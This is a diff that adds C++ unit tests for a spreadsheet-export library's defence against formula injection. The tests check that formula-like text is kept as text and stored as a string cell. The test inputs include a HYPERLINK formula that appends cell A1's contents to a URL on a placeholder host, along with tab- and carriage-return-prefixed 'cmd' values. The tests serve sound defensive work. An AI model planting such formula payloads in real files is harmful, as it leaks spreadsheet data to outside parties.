@@ -1,3 +1,4 @@
+#include "platform/office/SpreadsheetText.h"
 #include "platform/office/office.h"
 #include "platform/vb/Date.h"
 #include "platform/vb/Error.h"
@@ -143,4 +144,57 @@ TEST(Xlsx, ColumnNames)
     EXPECT_EQ(ColumnNumber(QStringLiteral("XFD")), 16384);
     EXPECT_EQ(ColumnNumber(QStringLiteral("A1")), 0);
     EXPECT_EQ(ColumnNumber(QString()), 0);
+}
+
+// Texts a spreadsheet would take for a formula are kept as text; numbers,
+// negative amounts included, stay numbers.
+TEST(SpreadsheetText, ATextThatWouldStartAFormulaKeepsALeadingApostrophe)
+{
+    const struct {
+        const char* text;
+        const char* written;
+    } cases[] = {
+        {"=HYPERLINK(\"http://example.invalid/?\"&A1,\"Open\")", "'=HYPERLINK(\"http://example.invalid/?\"&A1,\"Open\")"},
+        {"+91 98470 12345", "'+91 98470 12345"},
+        {"-2+3", "'-2+3"},
+        {"@SUM(A1)", "'@SUM(A1)"},
+        {"\tcmd", "'\tcmd"},
+        {"\rcmd", "'\rcmd"},
+        {"-inf", "'-inf"},
+        {"-500", "-500"},
+        {"-1,200.50", "-1,200.50"},
+        {"+12.5", "+12.5"},
+        {"St. Mary's = home", "St. Mary's = home"},
+        {"", ""},
+    };
+    for (const auto& c : cases)
+        EXPECT_EQ(SpreadsheetText(QString::fromLatin1(c.text)), QString::fromLatin1(c.written)) << c.text;
+}
+
+TEST(Xlsx, AFormulaLikeTextIsWrittenAsAStringCell)
+{
+    QTemporaryDir dir;
+    const QString path = dir.filePath(QStringLiteral("book.xlsx"));
+    const QString formula = QStringLiteral("=HYPERLINK(\"http://example.invalid/?\"&A1,\"Open\")");
+    XlsxWriter w;
+    const int s = w.addSheet(QStringLiteral("List"));
+    w.setText(s, 1, 1, formula);
+    w.setValue(s, 2, 1, QVariant(QStringLiteral("+1+1")));
+    w.save(path);
+
+    int error = 0;
+    zip_t* z = zip_open(QFile::encodeName(path).constData(), ZIP_RDONLY, &error);
+    ASSERT_NE(z, nullptr);
+    zip_file_t* f = zip_fopen(z, "xl/worksheets/sheet1.xml", 0);
+    ASSERT_NE(f, nullptr);
+    QByteArray xml;
+    char buffer[4096];
+    for (zip_int64_t n; (n = zip_fread(f, buffer, sizeof buffer)) > 0;)
+        xml.append(buffer, qsizetype(n));
+    zip_fclose(f);
+    zip_close(z);
+    EXPECT_FALSE(xml.contains("<f>")) << xml.constData();
+    const Workbook book = ReadWorkbook(path);
+    EXPECT_EQ(book.sheets[0].cell(1, 1), QVariant(formula));
+    EXPECT_EQ(book.sheets[0].cell(2, 1), QVariant(QStringLiteral("+1+1")));
 }
